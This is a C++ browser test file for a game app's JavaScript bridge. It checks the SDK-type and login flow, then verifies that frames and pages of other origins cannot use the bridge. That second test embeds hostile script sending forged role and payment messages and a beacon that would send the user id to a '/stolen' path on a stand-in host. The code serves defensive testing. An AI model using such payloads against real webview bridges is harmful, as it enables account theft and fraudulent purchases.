// The game end to end on the real browser: the application launches, the demo
// page loads from its host, posts "isSimulator" and gets the SDK type, the
// aggregator hands the login to the channel (a double here, standing for the
// channel's screens), and once that login has gone through the aggregator's
// and the shell API's checks the page's "appLogin" gets the user id. Real
// time (the browser's timers are real); skipped where the browser is missing.
#include <chrono>
#include <optional>

#include "platform/dispatch/Clock.h"
#include "platform/foundation/Base64.h"
#include "platform/runtime/NSURL.h"
#include "platform/webkit/ChromiumWebEngine.h"
#include "sandbox/ProgramPath.h"
#include "shell/GameLoginTestSupport.h"

#ifndef DEMO_GAME_DIR
#error "DEMO_GAME_DIR names the demo game page's folder"
#endif

namespace {

// Generous: a cold browser on a loaded machine.
constexpr double kBound = 60;

class GameOnBrowserTest : public GameLoginTest {
protected:
    void SetUp() override {
        if (WebEngine::chromiumExecutable().empty()) GTEST_SKIP() << "the browser is not installed";
        GameLoginTest::SetUp();
        started = true;
        if (HasFatalFailure()) return;
        PlatformClock::useRealTime();
        browser = std::make_shared<ChromiumWebEngine>();
        ASSERT_TRUE(browser->browser()) << "the browser did not start";
        WebEngine::setShared(browser);
        demoHost.mount("/game/", pathFromProgram(DEMO_GAME_DIR));
        ASSERT_TRUE(demoHost.start());
        api.setStartURL(demoHost.url("/game/"));
    }
    void TearDown() override {
        if (!started) return;
        GameLoginTest::TearDown();
        browser.reset();
    }
    // The page's own title, read from the page (the view's title follows navigations only).
    std::string title(const std::shared_ptr<TQWebView>& web) {
        auto box = std::make_shared<std::optional<std::string>>();
        web->evaluateJavaScriptCompletionHandler("document.title", [box](const Value& result, const Value&) {
            *box = result.isString() ? std::string(result.str()) : std::string();
        });
        runUntil([&] { return box->has_value(); }, kBound);
        return box->value_or("");
    }
    bool titleHas(const std::shared_ptr<TQWebView>& web, const std::string& text) {
        const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(static_cast<int>(kBound));
        while (std::chrono::steady_clock::now() < end) {
            if (title(web).find(text) != std::string::npos) return true;
            runUntil([] { return false; }, 0.1);
        }
        return false;
    }

    bool started = false;
    std::shared_ptr<ChromiumWebEngine> browser;
    sandbox::FakeServer demoHost;
};

TEST_F(GameOnBrowserTest, TheDemoPageGetsTheSdkTypeAndAfterTheChannelsLoginTheUserId) {
    api.scriptReply("login/verify/velto/1001", sandbox::ShellReply::envelope("1", R"({"userId":"u-77"})"));
    auto web = launchToThePage(kBound);
    ASSERT_TRUE(web);
    EXPECT_EQ(NSURL::path(web->URL()), "/game/indexapp.html");
    EXPECT_GE(demoHost.requestCount(), 1u);

    // The page posted "isSimulator" and was called back with the SDK type.
    ASSERT_TRUE(titleHas(web, "sdk GameSdk")) << title(web);
    EXPECT_NE(title(web).find("isSimulator"), std::string::npos);
    // The aggregator's login reached the channel's boundary.
    ASSERT_TRUE(runUntil([&] { return entry->count("loadLoginView") == 1; }, kBound));
    EXPECT_TRUE(TQUserInfo::sharedUser()->userId().isNilOrNull());

    completeChannelLogin("ch-user-9", "ch-sign-9");
    ASSERT_TRUE(runUntil([&] { return !api.callsTo("gameAccount").empty(); }, kBound));
    EXPECT_EQ(api.callsTo("login/verify/velto/1001").at(0).field("uid"), "880001");

    // The page asks again (its "ask user id" button) and now gets the user.
    web->evaluateJavaScriptCompletionHandler("document.getElementById('login').click()",
                                             [](const Value&, const Value&) {});
    ASSERT_TRUE(titleHas(web, "user u-77")) << title(web);
}

// `text` as the value of a double-quoted HTML attribute.
std::string attribute(const std::string& text) {
    std::string out;
    for (char c : text) out += c == '&' ? "&amp;" : c == '"' ? "&quot;" : std::string(1, c);
    return out;
}

// A game page with frames of other origins in it (another port, another
// site, a data: document, a sandboxed document of its own), and then another host in
// its place: each posts the bridge's messages (a role, an order of 648, a
// request for the user) and would send the user it is given to its server.
TEST_F(GameOnBrowserTest, PagesAndFramesOfOtherOriginsDoNotReachTheBridge) {
    sandbox::FakeServer hostile;
    const std::string functions =
        "function post(n,b){if(window.webkit&&webkit.messageHandlers[n])webkit.messageHandlers[n]."
        "postMessage(b);else if(window.__pageMessage)__pageMessage(JSON.stringify([n,b]));}"
        "function receiveUserInfo(u){new Image().src='" +
        std::string("/stolen?u=") +
        "'+u;}function attack(){post('uploadRoleInfo','{\"RoleName\":\"Mallory\",\"RoleId\":\"r9\"}');"
        "post('openPay','{\"ProductName\":\"Gems\",\"Money\":648,\"RoleId\":\"r9\"}');post('appLogin','');}";
    const std::string script = "<script>" + functions + "attack();</script>";
    // A sandboxed frame runs in a process of its own, whose first document the
    // browser may run before the bridge is installed there: it attacks when
    // the page tells it to, once the other frames have been heard.
    const std::string onMessage = "<script>" + functions + "addEventListener('message',attack);</script>";
    hostile.route("GET", "/hostile", [script](const sandbox::RecordedRequest& r) {
        return sandbox::Reply::text(200, "<title>" + r.query + "</title>" + script, "text/html");
    });
    ASSERT_TRUE(hostile.start());
    const std::string otherSite = hostile.url("/hostile?cross-site");
    const std::string crossSite = "http://localhost" + otherSite.substr(otherSite.find(':', 7));
    sandbox::FakeServer gameHost;
    gameHost.route(
        "GET", "/game/indexapp.html",
        sandbox::Reply::text(
            200,
            "<title>game</title><script>function receiveGameSdkType(t){document.title+="
            "' sdk '+t;}function receiveUserInfo(u){document.title+=' user '+u;}"
            "webkit.messageHandlers.isSimulator.postMessage('');</script><iframe src='" +
                hostile.url("/hostile?same-site") + "'></iframe><iframe src='" + crossSite +
                "'></iframe><iframe src='data:text/html;base64," + Base64::encode(Bytes(script.begin(), script.end())) +
                "'></iframe><iframe sandbox='allow-scripts' srcdoc=\"" + attribute(onMessage) + "\"></iframe>",
            "text/html"));
    ASSERT_TRUE(gameHost.start());
    api.setStartURL(gameHost.url("/game/"));
    TQUserInfo::sharedUser()->setUserId(Value("u-77"));

    auto web = launchToThePage(kBound);
    ASSERT_TRUE(web);
    ASSERT_TRUE(titleHas(web, "sdk GameSdk")) << title(web);  // the game itself is answered
    auto dropped = [&] {
        size_t n = 0;
        for (auto& line : log().lines()) n += line.find("of another origin") != std::string::npos;
        return n;
    };
    ASSERT_TRUE(runUntil([&] { return dropped() >= 9; }, kBound)) << dropped();
    web->evaluateJavaScriptCompletionHandler(
        "document.querySelector('iframe[sandbox]').contentWindow.postMessage('go','*')",
        [](const Value&, const Value&) {});
    ASSERT_TRUE(runUntil([&] { return dropped() >= 12; }, kBound)) << dropped();

    // The page itself goes to the other host, which posts in its turn.
    web->evaluateJavaScriptCompletionHandler("location='" + hostile.url("/hostile?top") + "'",
                                             [](const Value&, const Value&) {});
    ASSERT_TRUE(runUntil([&] { return dropped() >= 15; }, kBound)) << dropped();
    runUntil([] { return false; }, 1);
    EXPECT_TRUE(api.callsTo("gameRole").empty());
    EXPECT_TRUE(api.callsTo("gameOrder").empty());
    for (auto* server : {&hostile, &gameHost})
        for (auto& r : server->requests()) EXPECT_NE(r.path, "/stolen") << r.target;
    EXPECT_FALSE(log().contains("Mallory"));
}

}  // namespace
